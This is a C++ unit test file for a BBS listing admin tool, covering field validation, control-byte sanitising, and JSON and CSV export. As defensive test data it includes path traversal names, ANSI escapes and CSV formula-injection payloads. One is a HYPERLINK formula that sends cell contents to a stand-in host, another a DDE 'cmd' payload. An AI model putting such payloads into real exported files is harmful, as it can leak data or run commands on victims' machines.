// The sysop tool's field rules and its texts for people and programs.
#include <gtest/gtest.h>

#include <string>

#include "admin/fields.h"
#include "admin/formats.h"
#include "tests/unit/lister/field_cases.h"

namespace {

struct RuleCase {
    const char* field;
    std::string value;
    bool ok;
    std::string stored; // when ok
};

TEST(AdminFields, ValuesFollowTheFormsRules)
{
    const RuleCase cases[] = {
        {"bbsName", "the Dark side", true, "THE DARK SIDE"},
        {"bbsName", std::string(30, 'a'), true, std::string(30, 'A')},
        {"bbsName", std::string(31, 'a'), false, ""},
        {"bbsName", "a<b>", false, ""},
        {"bbsName", "x\x1b[2J", false, ""},
        {"bbsName", "o'neil, inc. - @home", true, "O'NEIL, INC. - @HOME"},
        {"city", "springfield", true, "SPRINGFIELD"},
        {"state", "il", true, "IL"},
        {"state", "ill", false, ""},
        {"areaCode", "217", true, "217"},
        {"areaCode", "2170", false, ""},
        {"phoneNumber", "555-0142", true, "555-0142"},
        {"phoneNumber", "555-help", true, "555-HELP"},
        {"phoneNumber", "", true, ""},
        {"phoneNumber", "5550142", false, ""},
        {"phoneNumber", "555-014", false, ""},
        {"phoneNumber", "55-50142", false, ""},
        {"phoneNumber", "555 0142", false, ""},
        {"sysopName", "Dana Whitfield", true, "Dana Whitfield"},
        {"sysopName", "", false, ""},
        {"sysopName", "   ", false, ""},
        {"sysopName", " Dana ", true, " Dana "},
        {"sysopName", "tab\there", false, ""},
        {"description", "one\ntwo\r\nthree\rfour", true, "one\r\ntwo\r\nthree\r\nfour"},
        {"description", std::string(254, 'x'), true, std::string(254, 'x')},
        {"description", std::string(253, 'x') + "\n", false, ""},
        {"description", "bell\x07", false, ""},
        {"description", "<script>", true, "<script>"},
        {"ansiScreen", "KWT.ANS", true, "KWT.ANS"},
        {"ansiScreen", "", true, ""},
        {"ansiScreen", "..", false, ""},
        {"ansiScreen", "../X.ANS", false, ""},
        {"ansiScreen", "A\\B.ANS", false, ""},
        {"ripScreen", "ABCDEFGHIJ.RIP", false, ""},
    };
    for (const RuleCase& c : cases) {
        const int field = FindField(c.field);
        ASSERT_GE(field, 0) << c.field;
        std::string stored, error;
        const bool ok = PrepareFieldValue(field, c.value, stored, error);
        EXPECT_EQ(ok, c.ok) << c.field << " = " << c.value << ": " << error;
        if (ok && c.ok) {
            EXPECT_EQ(stored, c.stored) << c.field << " = " << c.value;
        }
        if (!ok) {
            EXPECT_NE(error.find(c.field), std::string::npos) << error;
        }
    }
    EXPECT_EQ(FindField("bbsname"), -1);
}

TEST(AdminFields, TakeWhatTheFormCanStore)
{
    for (const FieldCase& c : FormFieldCases()) {
        std::string stored, error;
        const bool ok = PrepareFieldValue(c.field, c.typed, stored, error);
        EXPECT_EQ(ok, c.storable) << Fields[c.field].name << " = " << c.typed << ": " << error;
        if (ok && c.storable) {
            EXPECT_EQ(stored, c.stored) << Fields[c.field].name << " = " << c.typed;
        }
    }
}

TEST(AdminFields, DamagedLengthsAreClippedAndPaddingDropped)
{
    Listing l{};
    l.bbsName.len = 255;
    std::memset(l.bbsName.data, 'B', sizeof l.bbsName.data);
    l.sysopName.set(std::string("AQ") + std::string(28, '\0'));
    EXPECT_EQ(FieldBytes(l, FieldBbsName), std::string(30, 'B'));
    EXPECT_EQ(FieldLengthByte(l, FieldBbsName), 255);
    EXPECT_EQ(FieldBytes(l, FieldSysopName), "AQ");
}

TEST(AdminFields, DisplayTextNeverCarriesControlBytes)
{
    std::string all;
    for (int c = 0; c < 256; c++) all += static_cast<char>(c);
    const std::string shown = DisplayText(all);
    for (unsigned char c : shown) EXPECT_FALSE(c < 0x20 || c == 0x7F) << int(c);
    EXPECT_EQ(DisplayText("\x1b[2J"), "\u2190[2J");
    EXPECT_EQ(DisplayText("\xb0\xdb"), "\u2591\u2588");

    // The text for programs comes back byte for byte.
    std::string back;
    ASSERT_TRUE(TextToBytes(DataText(all.substr(1)), back));
    EXPECT_EQ(back, all.substr(1));
    EXPECT_FALSE(TextToBytes("\u20ac", back));   // no such glyph
    EXPECT_FALSE(TextToBytes("\xe2\x96", back)); // cut short
}

TEST(AdminFields, DescriptionRowsAsTheCardPlacesThem)
{
    using Rows = std::vector<std::string>;
    EXPECT_EQ(DescriptionRows("one\r\ntwo"), (Rows{"one", "two"}));
    EXPECT_EQ(DescriptionRows("abcdef\nXY"), (Rows{"XYcdef"})); // LF alone: back to the start
    std::string many;
    for (int i = 0; i < 20; i++) many += std::to_string(i) + "\r";
    EXPECT_EQ(DescriptionRows(many).size(), 15u);
}

TEST(AdminFormats, JsonAndCsvRowsAndTheJsonComingBack)
{
    Listing l{};
    l.bbsName.set("A \"Q\" <B>");
    l.sysopName.set("Dana\x1b");
    l.description.set("one\r\ntwo, \xb0");
    const std::vector<ListingRow> rows = {{7, &l, true, false}};

    const std::string json = RowsToJson(rows);
    EXPECT_NE(json.find("\"slot\": 7"), std::string::npos);
    EXPECT_NE(json.find("\"bbsName\": \"A \\\"Q\\\" <B>\""), std::string::npos) << json;
    EXPECT_NE(json.find("\"sysopName\": \"Dana\\u001b\""), std::string::npos) << json;
    EXPECT_NE(json.find("\"description\": \"one\\r\\ntwo, \u2591\""), std::string::npos) << json;

    std::vector<JsonListing> parsed;
    std::string error;
    ASSERT_TRUE(ParseListingsJson(json, parsed, error)) << error;
    ASSERT_EQ(parsed.size(), 1u);
    std::string bytes;
    ASSERT_TRUE(TextToBytes(parsed[0]["description"], bytes));
    EXPECT_EQ(bytes, "one\r\ntwo, \xb0");
    EXPECT_EQ(parsed[0].count("slot"), 0u);

    const std::string csv = RowsToCsv(rows);
    EXPECT_EQ(csv.substr(0, csv.find("\r\n")),
              "slot,bbsName,sysopName,city,state,areaCode,phoneNumber,description,ansiScreen,"
              "ripScreen,ansiScreenPresent,ripScreenPresent,address,web");
    EXPECT_NE(csv.find("7,\"A \"\"Q\"\" <B>\",Dana\u2190,"), std::string::npos) << csv;
    EXPECT_NE(csv.find("\"one\r\ntwo, \u2591\""), std::string::npos) << csv;

    for (const char* bad : {"", "{}", "[{\"a\": }]", "[{\"a\": \"x\"]", "[\"x\"]", "[] x", "[{\"a\": \"\\ud800\"}]",
                            "[{\"a\": \"x\ny\"}]"})
        EXPECT_FALSE(ParseListingsJson(bad, parsed, error)) << bad;
    EXPECT_TRUE(ParseListingsJson(" [ ] ", parsed, error));
    EXPECT_TRUE(parsed.empty());
}

TEST(AdminFormats, CsvCellsNeverStartAFormula)
{
    struct Case {
        std::string description, cell;
    } cases[] = {
        {"=HYPERLINK(\"http://x/\"&A1,\"Click me\")", "\"'=HYPERLINK(\"\"http://x/\"\"&A1,\"\"Click me\"\")\""},
        {"+1+2", "'+1+2"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"\r\nline", "\"'\r\nline\""},
        {"a=1", "a=1"},
        {"plain", "plain"},
    };
    for (const Case& c : cases) {
        Listing l{};
        l.sysopName.set("S");
        l.description.set(c.description);
        const std::string csv = RowsToCsv({{1, &l, false, false}});
        EXPECT_NE(csv.find(",S,,,,," + c.cell + ","), std::string::npos) << c.description << "\n" << csv;
        // JSON keeps the exact text.
        std::vector<JsonListing> parsed;
        std::string error;
        ASSERT_TRUE(ParseListingsJson(RowsToJson({{1, &l, false, false}}), parsed, error)) << error;
        EXPECT_EQ(parsed[0]["description"], c.description);
    }
    // A sysop name of the same kind, at the start of its cell.
    Listing l{};
    l.sysopName.set("=cmd|' /C calc'!A0");
    EXPECT_NE(RowsToCsv({{1, &l, false, false}}).find("\r\n1,,'=cmd|' /C calc'!A0,"), std::string::npos);
}

TEST(AdminFormats, JsonValuesThatAreNoStringsAreNamed)
{
    std::vector<JsonListing> parsed;
    std::vector<std::vector<std::string>> others;
    std::string error;
    ASSERT_TRUE(ParseListingsJson(R"([{"slot": 3, "city": "X", "extra": [1, {"a": null}], "n": -0.5e+3},
                                      {"ok": true}])",
                                  parsed, error, &others))
        << error;
    ASSERT_EQ(others.size(), 2u);
    EXPECT_EQ(others[0], (std::vector<std::string>{"slot", "extra", "n"}));
    EXPECT_EQ(others[1], (std::vector<std::string>{"ok"}));
    EXPECT_EQ(parsed[0].size(), 1u);
    // Numbers follow JSON's grammar: a lone sign or a word is none.
    for (const char* bad : {"-", "+1", "01", "1.", ".5", "1e", "-a", "0x10", "1-2", "nul"}) {
        const std::string text = std::string("[{\"n\": ") + bad + "}]";
        EXPECT_FALSE(ParseListingsJson(text, parsed, error)) << bad;
    }
    for (const char* good : {"0", "-0", "12", "1.25", "-3e7", "2E-2"}) {
        const std::string text = std::string("[{\"n\": ") + good + "}]";
        EXPECT_TRUE(ParseListingsJson(text, parsed, error)) << good << ": " << error;
    }
}

} // namespace
